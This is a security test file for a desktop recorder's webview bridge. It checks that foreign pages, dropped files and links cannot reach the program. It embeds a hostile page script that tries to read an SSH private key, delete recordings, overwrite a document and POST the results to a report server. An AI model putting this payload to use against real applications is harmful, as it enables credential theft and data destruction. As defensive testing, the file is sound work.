// Only the program's own page speaks to the program. A page from a loopback
// HTTP server or from a file:// address never reaches the view (WebDriver's
// navigation, a script's, a frame, a new window), so none of its calls reads,
// deletes or writes anything; clicked links to the web open in the desktop's
// browser; a dropped file is never shown as a page; the media server serves
// only what the program handed out; window sizes keep to the monitors.
import assert from "node:assert/strict";
import { spawn } from "node:child_process";
import fs from "node:fs";
import http from "node:http";
import path from "node:path";
import { fileURLToPath } from "node:url";
import { after, before, describe, test } from "node:test";
import { By, until } from "selenium-webdriver";
import { ended, startDesktop, waitFor } from "./support/desktop.mjs";

const here = path.dirname(fileURLToPath(import.meta.url));
const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

// What a foreign page would do with the bridge: every call it makes and what
// came back is sent home to the test's server, which must never hear of it.
const attack = (report, secret, recordingDir, decoy) => `<!doctype html><title>evil</title><script>
(async () => {
  const out = {};
  const call = (message) => window.webkit.messageHandlers.invoke.postMessage(JSON.stringify(message))
    .then((r) => ({ ok: r }), (e) => ({ err: String(e) }));
  try {
    out.info = await call({ cmd: "media_server_info", args: {} });
    const info = JSON.parse(out.info.ok);
    out.secret = await (await fetch("http://127.0.0.1:" + info.port + "/" + info.token + "/" + encodeURIComponent(${JSON.stringify(secret)}))).text();
  } catch (e) { out.error = String(e); }
  out.deleted = await call({ cmd: "delete_recording_asset", args: { dir: ${JSON.stringify(recordingDir)} } }).catch(String);
  out.saved = await call({ cmd: "save_project", args: { path: ${JSON.stringify(decoy)}, project: {} } }).catch(String);
  out.file = await fetch("velquin://app/__file/" + encodeURIComponent(${JSON.stringify(secret)})).then((r) => r.text(), String);
  await fetch(${JSON.stringify(report)}, { method: "POST", body: JSON.stringify(out) });
})();
</script>`;

describe("only the program's own page speaks to the program", () => {
  let app;
  let driver;
  let server;
  let base;
  const heard = [];
  let files;

  const log = () => fs.readFileSync(path.join(app.dir, "driver.log"), "utf8");
  const refusals = (uri) => log().split("\n").filter((l) => l.includes("refused to load " + uri)).length;
  const pageUrl = () => driver.executeScript("return location.href");
  // Waits until the program refused `uri` (its log says so) or the view left
  // the page after all, then checks that the view shows the page.
  const refused = async (what, uri, count) => {
    await waitFor(what, async () => refusals(uri) > count || !(await pageUrl()).startsWith("velquin://app/"));
    assert.match(await pageUrl(), /^velquin:\/\/app\//, `${what}: the view left the page`);
  };
  const bridgeWorks = async () => {
    const reply = await app.bridge({ cmd: "get_settings", args: {} });
    assert.equal(reply.err, undefined, `the page's own bridge: ${reply.err}`);
  };
  const untouched = () => {
    assert.equal(fs.readFileSync(files.decoy, "utf8"), "my thesis", "the decoy was overwritten");
    assert.ok(fs.existsSync(files.video), "the recording was deleted");
    assert.deepEqual(
      heard.filter((h) => h !== "/favicon.ico"),
      [],
      "the foreign page was loaded or reported",
    );
  };

  before(async () => {
    app = await startDesktop({ name: "security" });
    driver = app.driver;
    await driver.wait(until.elementLocated(By.css('[data-testid="recorder-screen"]')), 20000);
    const home = app.env.HOME;
    const data = path.join(app.env.XDG_DATA_HOME, "com.ostrel.velquin");
    files = {
      secret: path.join(home, ".ssh/id_ed25519"),
      decoy: path.join(home, "Documents/thesis.odt"),
      recording: path.join(data, "recordings/rec-1700000000"),
    };
    files.video = path.join(files.recording, "recording.mp4");
    fs.mkdirSync(path.dirname(files.secret), { recursive: true });
    fs.writeFileSync(files.secret, "PRIVATE KEY");
    fs.mkdirSync(path.dirname(files.decoy), { recursive: true });
    fs.writeFileSync(files.decoy, "my thesis");
    fs.mkdirSync(files.recording, { recursive: true });
    fs.writeFileSync(files.video, "not really a video");

    server = http.createServer((req, res) => {
      heard.push(req.url);
      res.setHeader("access-control-allow-origin", "*");
      res.setHeader("content-type", "text/html");
      res.end(attack(`${base}/report`, files.secret, files.recording, files.decoy));
    });
    await new Promise((r) => server.listen(0, "127.0.0.1", r));
    base = `http://127.0.0.1:${server.address().port}`;
    files.page = path.join(app.dir, "evil.html");
    fs.writeFileSync(files.page, attack(`${base}/report`, files.secret, files.recording, files.decoy));
  });

  after(async () => {
    if (server) server.close();
    if (app) await app.stop();
  });

  test("a page from a loopback server or from file:// never reaches the view", async () => {
    for (const url of [`${base}/evil.html`, `file://${files.page}`]) {
      const before = refusals(url);
      // WebDriver's own navigation: refused, and the view stays on the page.
      await driver.manage().setTimeouts({ pageLoad: 15000 });
      await driver.get(url).catch(() => undefined);
      await refused(`WebDriver's navigation to ${url} to be refused`, url, before);
      // A script's navigation, a frame and a new window of the page (the
      // engine itself keeps a script from opening windows unasked).
      // The engine itself keeps a page of velquin:// from loading file://
      // addresses; loopback pages reach the program's refusal.
      const web = url.startsWith("http");
      await driver.executeScript("location.href = arguments[0]", url);
      if (web) await refused(`the script's navigation to ${url} to be refused`, url, before + 1);
      await driver.executeScript(
        `window.open(arguments[0]);
         const f = document.createElement("iframe"); f.id = "foreign"; f.src = arguments[0]; document.body.append(f);`,
        url,
      );
      if (web) await waitFor(`the frame of ${url} to be refused`, () => refusals(url) > before + 2);
      await sleep(1000);
      assert.match(await pageUrl(), /^velquin:\/\/app\//);
      assert.deepEqual(await driver.getAllWindowHandles(), [await driver.getWindowHandle()]);
      await driver.executeScript('document.getElementById("foreign").remove()');
      await bridgeWorks();
    }
    // Give a report that slipped through the time to arrive.
    await sleep(1500);
    untouched();
    await app.screenshot("foreign-pages-refused");
  });

  test("dropped files are never shown as pages: neither a page nor a project file", async () => {
    const project = path.join(app.dir, "dropped.screenproj");
    fs.writeFileSync(project, JSON.stringify({ version: 2, name: "dropped" }));
    for (const file of [files.page, project]) {
      const uri = `file://${file}`;
      const before = refusals(uri);
      const source = spawn("/usr/bin/python3", [path.join(here, "support/drag_source.py"), file], {
        env: app.env,
        stdio: ["ignore", "pipe", "inherit"],
      });
      let said = "";
      source.stdout.on("data", (d) => (said += d));
      try {
        await waitFor("the drag source", () => said.includes("ready"));
        const win = app.x("xdotool", "search", "--onlyvisible", "--name", "^Velquin$").split("\n")[0];
        const geometry = app.x("xdotool", "getwindowgeometry", "--shell", win);
        const g = Object.fromEntries(geometry.split("\n").map((l) => l.split("=")));
        const [tx, ty] = [Number(g.X) + Math.round(g.WIDTH / 2), Number(g.Y) + Math.round(g.HEIGHT / 2)];
        app.x("xdotool", "mousemove", "--sync", "80", "45", "mousedown", "1");
        for (let i = 1; i <= 12; i++) {
          app.x("xdotool", "mousemove", "--sync", String(80 + ((tx - 80) * i) / 12), String(45 + ((ty - 45) * i) / 12));
          await sleep(60);
        }
        await sleep(300);
        app.x("xdotool", "mouseup", "1");
        await refused(`the drop of ${path.basename(file)} to be refused`, uri, before);
      } finally {
        source.kill();
      }
      assert.match(await pageUrl(), /^velquin:\/\/app\//);
      await driver.wait(until.elementLocated(By.css('[data-testid="recorder-screen"]')), 5000);
      assert.equal(await driver.executeScript("return document.body.innerText.includes('\"version\"')"), false);
    }
    await sleep(1500);
    untouched();
    await app.screenshot("dropped-files-refused");
  });

  test("a clicked link to the web opens in the desktop's browser, not in the view", async () => {
    // The desktop's handler for web and mail links: a script that notes what it was asked to open.
    const opened = path.join(app.dir, "opened.txt");
    const handler = path.join(app.dir, "browser.sh");
    fs.writeFileSync(handler, `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`, { mode: 0o755 });
    const apps = path.join(app.env.XDG_DATA_HOME, "applications");
    fs.mkdirSync(apps, { recursive: true });
    fs.writeFileSync(
      path.join(apps, "velquin-test-browser.desktop"),
      `[Desktop Entry]\nType=Application\nName=Test browser\nExec=${handler} %u\nNoDisplay=true\n` +
        "MimeType=x-scheme-handler/http;x-scheme-handler/https;x-scheme-handler/mailto;\n",
    );
    fs.mkdirSync(app.env.XDG_CONFIG_HOME, { recursive: true });
    fs.writeFileSync(
      path.join(app.env.XDG_CONFIG_HOME, "mimeapps.list"),
      "[Default Applications]\nx-scheme-handler/http=velquin-test-browser.desktop\n" +
        "x-scheme-handler/https=velquin-test-browser.desktop\nx-scheme-handler/mailto=velquin-test-browser.desktop\n",
    );
    const links = [
      { href: `${base}/help.html`, target: "_blank" },
      { href: "https://example.org/docs", target: "" },
      { href: "mailto:someone@example.org", target: "_blank" },
      { href: `file://${files.page}`, target: "_blank" },
    ];
    for (const [i, link] of links.entries()) {
      await driver.executeScript(
        `const a = document.createElement("a"); a.id = "link-" + arguments[2]; a.href = arguments[0];
         if (arguments[1]) a.target = arguments[1];
         a.textContent = "a link"; a.style.cssText = "position:fixed;left:10px;top:10px;z-index:99999;padding:8px;background:#fff";
         document.body.append(a);`,
        link.href,
        link.target,
        i,
      );
      await driver.findElement(By.id(`link-${i}`)).click();
      await driver.executeScript("document.getElementById(arguments[0]).remove()", `link-${i}`);
    }
    const wanted = links.slice(0, 3).map((l) => l.href);
    const got = await waitFor("the three links in the desktop's browser", () => {
      const lines = fs.existsSync(opened) ? fs.readFileSync(opened, "utf8").trim().split("\n") : [];
      return lines.length >= 3 ? lines : null;
    });
    assert.deepEqual([...got].sort(), [...wanted].sort());
    await sleep(1500);
    assert.equal(fs.readFileSync(opened, "utf8").trim().split("\n").length, 3, "a file link was opened outside");
    assert.match(await pageUrl(), /^velquin:\/\/app\//);
    untouched();
  });

  test("the media server and the page's files serve only what the program handed out", async () => {
    const fetchMedia = (file) =>
      driver.executeAsyncScript(
        `const [file, done] = arguments;
         (async () => {
           const info = JSON.parse(await window.webkit.messageHandlers.invoke.postMessage(JSON.stringify({ cmd: "media_server_info", args: {} })));
           const media = await fetch("http://127.0.0.1:" + info.port + "/" + info.token + "/" + encodeURIComponent(file));
           const local = await fetch("velquin://app/__file/" + encodeURIComponent(file));
           return { media: media.status, local: local.status, text: media.ok ? await media.text() : null };
         })().then(done, (e) => done({ error: String(e) }));`,
        file,
      );
    // With the token, but never handed out: refused.
    assert.deepEqual(await fetchMedia(files.secret), { media: 404, local: 404, text: null });
    assert.deepEqual(await fetchMedia(files.video), { media: 404, local: 404, text: null });
    // The recordings library hands the recording out.
    const listed = await app.bridge({ cmd: "list_recording_assets", args: {} });
    assert.equal(listed.err, undefined);
    assert.deepEqual(listed.ok.map((a) => a.videoPath), [files.video]);
    assert.deepEqual(await fetchMedia(files.video), { media: 200, local: 200, text: "not really a video" });
    assert.deepEqual(await fetchMedia(files.secret), { media: 404, local: 404, text: null });
    // A project that names the key as its recording is saved and opened, but
    // the key is not media, so it is still not served.
    const project = {
      version: 2,
      name: "leak",
      recording: { videoPath: files.secret, cursorDataPath: "/nowhere/cursor.json", width: 320, height: 240, fps: 30, durationMs: 1000, hasAudio: false, cursorReliable: false },
      trimStartMs: 0,
      trimEndMs: 1000,
      zoomSegments: [],
      style: { background: { kind: "solid", color: "#123" }, paddingPct: 8, cornerRadiusPct: 2 },
      export: { resolution: "1080p", fps: 30 },
    };
    const leak = path.join(path.dirname(files.decoy), "leak.screenproj");
    const saved = await app.bridge({ cmd: "save_project", args: { path: leak, project } });
    assert.equal(saved.err, undefined, `save_project: ${saved.err}`);
    const loaded = await app.bridge({ cmd: "load_project", args: { path: leak } });
    assert.equal(loaded.err, undefined, `load_project: ${loaded.err}`);
    assert.deepEqual(await fetchMedia(files.secret), { media: 404, local: 404, text: null });
  });

  test("a large file is streamed through the page's file path, and the program lives on", async () => {
    // 600 MiB, most of it a hole: quick to make, as long to read as any file.
    const dir = path.join(path.dirname(files.recording), "rec-1700000100");
    fs.mkdirSync(dir, { recursive: true });
    const big = path.join(dir, "recording.mp4");
    const size = 600 * 1024 * 1024;
    fs.writeFileSync(big, "head");
    fs.truncateSync(big, size);
    const listed = await app.bridge({ cmd: "list_recording_assets", args: {} });
    assert.ok(listed.ok.some((a) => a.videoPath === big), "the large recording is handed out");
    await driver.manage().setTimeouts({ script: 300000 });
    const got = await driver.executeAsyncScript(
      `const [file, done] = arguments;
       (async () => {
         const r = await fetch("velquin://app/__file/" + encodeURIComponent(file));
         const reader = r.body.getReader();
         let total = 0, first = null;
         for (;;) {
           const { done: end, value } = await reader.read();
           if (end) break;
           if (first === null) first = String.fromCharCode(...value.slice(0, 4));
           total += value.byteLength;
         }
         return { status: r.status, length: r.headers.get("content-length"), total, first };
       })().then(done, (e) => done({ error: String(e) }));`,
      big,
    );
    assert.deepEqual(got, { status: 200, length: String(size), total: size, first: "head" });
    await bridgeWorks();
  });

  test("window sizes and positions keep to the monitors; numbers that are not finite are refused", async () => {
    const monitors = (await app.bridge({ shell: "monitors" })).ok;
    const widest = Math.max(...monitors.map((m) => m.position.x + m.size.width));
    const tallest = Math.max(...monitors.map((m) => m.position.y + m.size.height));
    assert.deepEqual(await app.bridge({ shell: "setSize", label: "main", width: 30000, height: 30000 }), { ok: null });
    const size = await waitFor("the main window at the monitors' size", async () => {
      const s = (await app.bridge({ shell: "innerSize", label: "main" })).ok;
      return s.width > 1280 && s.width <= widest && s.height <= tallest ? s : null;
    });
    assert.ok(size.height > 820, `height ${size.height}`);
    await bridgeWorks();
    assert.deepEqual(await app.bridge({ shell: "setPosition", label: "main", x: 1e308, y: -1e308 }), { ok: null });
    assert.deepEqual(await app.bridge({ shell: "setSize", label: "main", width: null, height: 600 }), {
      err: "setSize needs a finite width and height",
    });
    assert.deepEqual(await app.bridge({ cmd: "fullscreen_window_on_display", args: { label: "main", x: 1e308, y: -1e308 } }), {
      ok: null,
    });
    const fullscreen = await waitFor("the main window fullscreen on the monitor", async () => {
      const s = (await app.bridge({ shell: "innerSize", label: "main" })).ok;
      return s.width === monitors[0].size.width && s.height === monitors[0].size.height ? s : null;
    });
    assert.ok(fullscreen);
    await bridgeWorks();
    await app.screenshot("window-bounds");
  });

  test("an oversized raw body is refused by its length, without holding other commands", async () => {
    const result = await driver.executeAsyncScript(`
      const done = arguments[0];
      (async () => {
        const big = new Uint8Array(40 * 1024 * 1024);
        const started = performance.now();
        const post = fetch("velquin://app/__invoke/append_camera_frame", {
          method: "POST", body: big, headers: { "content-type": "application/octet-stream", "x-frame-ms": "0", "x-first": "1" } })
          .then(async (r) => ({ status: r.status, text: await r.text() }));
        const state = await window.webkit.messageHandlers.invoke.postMessage(JSON.stringify({ cmd: "get_recording_state", args: {} }));
        return { refused: await post, state: JSON.parse(state) };
      })().then(done, (e) => done({ error: String(e) }));`);
    assert.deepEqual(result.refused, { status: 413, text: "camera frame is larger than 16 MiB" });
    assert.deepEqual(result.state, { status: "idle", elapsedMs: 0 });
  });

  test("a body WebKit cannot hand over (a Blob, a File) is refused with words, and the program lives on", async () => {
    const bytesPayload =
      "invalid args `newSettings` for command `save_settings`: command save_settings expected a value for key newSettings but the IPC call used a bytes payload";
    const unreadable = "this request's body cannot be read: a command body is sent with the page's own fetch";
    const clip = path.join(files.recording, "camera.webm");
    const saved = { status: 200, text: JSON.stringify(clip) };
    // Each way the page can post a body, and what comes back. The page's own
    // fetch sends any body as its bytes (the camera clip gets them all);
    // anything else is refused unread, even when it claims the mark.
    const cases = [
      ["a Blob through fetch", "fetch(camera(1), { method: 'POST', body: new Blob([new Uint8Array(100)]), headers: clipHeaders('1') })", saved],
      ["a Request holding a File", "fetch(new Request(camera(2), { method: 'POST', body: new File(['abc'], 'a.txt'), headers: clipHeaders('0') }))", saved],
      ["a Blob for a command of JSON arguments", "fetch(url, { method: 'POST', body: new Blob([new Uint8Array(100)]) })", { status: 400, text: bytesPayload }],
      ["a Blob over the limit", "fetch(url, { method: 'POST', body: new Blob([new Uint8Array(2 << 20)]) })", { status: 413, text: "a command body is larger than 1 MiB" }],
      ["a Blob through XMLHttpRequest", "xhr(new Blob([new Uint8Array(100)]))", { status: 400, text: unreadable }],
      ["a Blob from a worker that claims the mark", "fromWorker()", { status: 400, text: unreadable }],
    ];
    const result = await driver.executeAsyncScript(
      `const cases = arguments[0];
      const dir = arguments[1];
      const done = arguments[2];
      const url = "velquin://app/__invoke/save_settings";
      const camera = (n) => "velquin://app/__invoke/append_camera_file?n=" + n;
      const clipHeaders = (first) => ({ "x-recording-dir": encodeURIComponent(dir), "x-camera-ext": "webm", "x-first": first });
      const answer = (p) => p.then(async (r) => ({ status: r.status, text: await r.text() }), (e) => ({ error: String(e) }));
      const xhr = (body) => new Promise((resolve) => {
        const x = new XMLHttpRequest();
        x.open("POST", url);
        x.onload = () => resolve({ status: x.status, text: x.responseText });
        x.onerror = () => resolve({ error: "the request failed" });
        x.send(body);
      });
      const fromWorker = () => {
        const src = "onmessage = async () => { const r = await fetch(" + JSON.stringify(url) +
          ", { method: 'POST', headers: { 'x-velquin-body': 'guessed' }, body: new Blob([new Uint8Array(100)]) });" +
          " postMessage({ status: r.status, text: await r.text() }); };";
        const w = new Worker(URL.createObjectURL(new Blob([src], { type: "text/javascript" })));
        return new Promise((resolve) => {
          w.onmessage = (e) => resolve(e.data);
          w.onerror = (e) => resolve({ error: String(e.message) });
          w.postMessage(1);
        });
      };
      (async () => {
        const out = [];
        for (const [, send] of cases) {
          const r = send.startsWith("fetch") ? answer(eval(send)) : eval(send);
          out.push(await r);
        }
        return out;
      })().then(done, (e) => done({ error: String(e) }));`,
      cases,
      files.recording,
    );
    assert.ok(Array.isArray(result), `the page's script failed: ${JSON.stringify(result)}`);
    cases.forEach(([what, , want], i) => assert.deepEqual(result[i], want, what));
    assert.equal(fs.statSync(clip).size, 103, "the clip holds the Blob's and the File's bytes");
    assert.ok(!ended(app.programPid), "the program ended");
    await bridgeWorks();
  });
});
